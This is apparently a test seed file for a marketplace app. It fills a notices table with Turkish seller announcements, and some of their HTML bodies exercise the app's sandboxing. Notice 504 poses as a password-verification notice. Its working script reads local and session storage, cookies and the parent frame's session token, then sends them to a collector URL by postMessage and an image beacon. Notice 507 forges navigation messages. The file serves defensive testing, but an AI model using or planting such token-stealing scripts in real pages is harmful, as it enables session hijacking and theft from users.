/**
 * The marketplace's notices to its sellers.
 *
 * Table:
 *   notices (
 *     id INTEGER PRIMARY KEY,          -- "id", asked for as "noticeId"
 *     seller_id INTEGER,               -- NULL: for every seller; otherwise only for that seller
 *     title TEXT, html TEXT,           -- "title"; the body, sent Base64-encoded (UTF-8) as "content"
 *     top_priority INTEGER, group_id INTEGER,
 *     created_date TEXT, due_date TEXT -- ISO 8601 (UTC)
 *   )
 *
 * One body needs its scripts and loads a style sheet, a picture and a script from the image host, and links
 * to a page there; one is hostile: its script tries to read the app's storage and its
 * session token and to send what it found away (the app shows bodies in a frame that cannot reach either).
 */
import type { Db } from '../core/db';
import {
  imagePath,
  NOTICE_BANNER_PATH,
  NOTICE_LINKED_PAGE_PATH,
  NOTICE_SCRIPT_PATH,
  NOTICE_STYLE_PATH,
} from '../images/image-host';
import type { SeedContext } from '../core/domain';
import { HOSTILE_SCENARIO } from '../core/hostile';
import { SMS_SELLER_ID } from './session.seed';

export const NOTICES_SCHEMA = `
  CREATE TABLE IF NOT EXISTS notices (
    id INTEGER PRIMARY KEY,
    seller_id INTEGER REFERENCES sellers(id) ON DELETE CASCADE,
    title TEXT NOT NULL,
    html TEXT NOT NULL,
    top_priority INTEGER NOT NULL,
    group_id INTEGER NOT NULL,
    created_date TEXT NOT NULL,
    due_date TEXT NOT NULL
  );
`;

/** The outside page the linking notice points to (on the image host, another origin than the app). */
export const NOTICE_LINK_PATH = NOTICE_LINKED_PAGE_PATH;

/** Where the hostile notice tries to send what it read (a path of the image host that answers 404). */
export const HOSTILE_COLLECTOR_PATH = 'topla';
const HOSTILE_COLLECTOR_URL = imagePath(HOSTILE_COLLECTOR_PATH);

const HOSTILE_SCRIPT = `<script>
(function () {
  var found = {};
  function attempt(name, read) {
    try { found[name] = String(read()); } catch (error) { found[name] = 'erişilemedi: ' + error.name; }
  }
  attempt('localStorage', function () { return JSON.stringify(localStorage); });
  attempt('sessionStorage', function () { return JSON.stringify(sessionStorage); });
  attempt('cookie', function () { return document.cookie; });
  attempt('parentStorage', function () { return JSON.stringify(parent.localStorage); });
  attempt('parentToken', function () { return parent.localStorage.getItem('tarvo.secure.keyToken'); });
  attempt('parentAddress', function () { return parent.location.href; });
  document.getElementById('sonuc').textContent = JSON.stringify(found);
  parent.postMessage({ type: 'hostile-notice-report', found: found }, '*');
  new Image().src = '${HOSTILE_COLLECTOR_URL}?d=' + encodeURIComponent(JSON.stringify(found));
})();
</script>`;

interface SeedNotice {
  readonly id: number;
  readonly sellerId: number | null;
  readonly title: string;
  readonly html: string;
  readonly topPriority: boolean;
  readonly groupId: number;
  /** Days before the seed moment. */
  readonly createdDaysAgo: number;
  /** Days the notice stays current. */
  readonly validDays: number;
}

export const SEED_NOTICES: readonly SeedNotice[] = [
  {
    id: 501,
    sellerId: null,
    title: 'Kargo anlaşmalarında yeni dönem',
    html:
      '<h2>Kargo anlaşmalarında yeni dönem</h2>' +
      '<p>Değerli iş ortağımız, 1 Nisan itibarıyla anlaşmalı kargo firmalarımızla yeni fiyat dönemine geçiyoruz.</p>' +
      '<p>Şişli, Üsküdar ve Ağrı depolarından çıkan gönderilerde ücretler değişmeyecektir. ' +
      'İstanbul içi teslimatlarda süre 1 iş gününe iniyor.</p>' +
      '<p>Özel karakter denetimi: ş ğ ı İ ç ö ü Ş Ğ Ç Ö Ü</p>',
    topPriority: true,
    groupId: 1,
    createdDaysAgo: 1,
    validDays: 30,
  },
  {
    id: 502,
    sellerId: null,
    title: 'Kargo rehberi güncellendi',
    // Needs what a real notice uses: its own scripts, a style sheet and a picture from another host, a link.
    html:
      `<link rel="stylesheet" href="${imagePath(NOTICE_STYLE_PATH)}">` +
      `<script src="${imagePath(NOTICE_SCRIPT_PATH)}"></script>` +
      '<div class="duyuru-kutu"><h2>Kargo rehberi güncellendi</h2>' +
      `<img class="afis" src="${imagePath(NOTICE_BANNER_PATH)}" alt="Kargo rehberi afişi">` +
      '<p>Paketleme ölçüleri ve desi hesaplaması hakkındaki rehberimiz yenilendi.</p>' +
      '<p id="betik">Betik bekleniyor…</p><p id="dis-betik">Dış betik bekleniyor…</p>' +
      `<p><a href="${imagePath(NOTICE_LINK_PATH)}">Kargo rehberini açmak için tıklayınız</a></p></div>` +
      "<script>document.getElementById('betik').textContent = 'Duyuru betiği çalıştı: ' + new Date(0).getUTCFullYear();</script>",
    topPriority: false,
    groupId: 1,
    createdDaysAgo: 3,
    validDays: 60,
  },
  {
    id: 503,
    sellerId: null,
    title: 'Komisyon oranlarında güncelleme',
    html:
      '<h2>Komisyon oranlarında güncelleme</h2>' +
      '<p>Aşağıdaki kategorilerde komisyon oranları 15 Mart itibarıyla güncellenmiştir:</p>' +
      '<table border="1" cellpadding="4"><tr><th>Kategori</th><th>Oran</th></tr>' +
      '<tr><td>Giyim</td><td>%18</td></tr><tr><td>Ev &amp; Yaşam</td><td>%15</td></tr>' +
      '<tr><td>Elektronik</td><td>%9</td></tr></table>',
    topPriority: false,
    groupId: 2,
    createdDaysAgo: 6,
    validDays: 90,
  },
  {
    id: 504,
    sellerId: null,
    title: 'Hesap güvenliği: şifrenizi doğrulayın',
    html:
      '<h2>Hesap güvenliği</h2>' +
      '<p>Hesabınızın güvenliği için bilgileriniz kontrol ediliyor.</p>' +
      '<p id="sonuc">Kontrol ediliyor…</p>' +
      HOSTILE_SCRIPT,
    topPriority: false,
    groupId: 3,
    createdDaysAgo: 8,
    validDays: 30,
  },
  {
    id: 505,
    sellerId: null,
    title: 'Bayram tatilinde sipariş ve kargo süreleri',
    html:
      '<h2>Bayram tatili</h2>' +
      '<ul><li>Arife günü saat 13:00’e kadar verilen siparişler aynı gün kargoya teslim edilmelidir.</li>' +
      '<li>Bayram süresince kargo çıkışı yapılmayacaktır.</li>' +
      '<li>Tatil sonrası ilk iş günü yoğunluk beklenmektedir.</li></ul>',
    topPriority: false,
    groupId: 1,
    createdDaysAgo: 20,
    validDays: 10,
  },
  {
    id: 506,
    sellerId: SMS_SELLER_ID,
    title: 'Ev tekstili kampanyasına katılım',
    html:
      '<h2>Ev tekstili kampanyası</h2>' +
      '<p>Nevresim ve havlu ürünlerinizle “Yaz Fırsatları” kampanyasına katılabilirsiniz. ' +
      'Son başvuru tarihi ayın 25’idir.</p>',
    topPriority: true,
    groupId: 4,
    createdDaysAgo: 2,
    validDays: 20,
  },
];

/** The title of the hostile scenario's notice whose script claims, over and over, that a page is starting. */
export const FORGING_NOTICE_TITLE = 'Sayfa yükleniyor bildirimi';

/**
 * Its body posts the web view's "page-start" message every 100 ms from its own script (the message a
 * page sends when it is left for a link), counting what it sent in `#sahte-sayac`.
 */
const FORGING_NOTICE: SeedNotice = {
  id: 507,
  sellerId: null,
  title: FORGING_NOTICE_TITLE,
  html:
    '<h2>Sayfa yükleniyor</h2><p>Gönderilen sahte bildirim: <span id="sahte-sayac">0</span></p>' +
    '<script>(function () { var sent = 0; function forge() {' +
    " parent.postMessage({ type: 'tarvo-web-view', event: 'page-start' }, '*');" +
    " sent += 1; document.getElementById('sahte-sayac').textContent = String(sent); }" +
    ' forge(); setInterval(forge, 100); })();</script>',
  topPriority: false,
  groupId: 3,
  createdDaysAgo: 9,
  validDays: 30,
};

const DAY_MS = 86_400_000;

export function seedNotices(db: Db, ctx: SeedContext): void {
  if (ctx.scenario === 'empty') return;
  const notices = ctx.scenario === HOSTILE_SCENARIO ? [...SEED_NOTICES, FORGING_NOTICE] : SEED_NOTICES;
  for (const notice of notices) {
    const created = new Date(ctx.now.getTime() - notice.createdDaysAgo * DAY_MS);
    const due = new Date(created.getTime() + notice.validDays * DAY_MS);
    db.run(
      `INSERT INTO notices (id, seller_id, title, html, top_priority, group_id, created_date, due_date)
       VALUES (?, ?, ?, ?, ?, ?, ?, ?)`,
      [
        notice.id,
        notice.sellerId,
        notice.title,
        notice.html,
        notice.topPriority ? 1 : 0,
        notice.groupId,
        created.toISOString(),
        due.toISOString(),
      ],
    );
  }
}
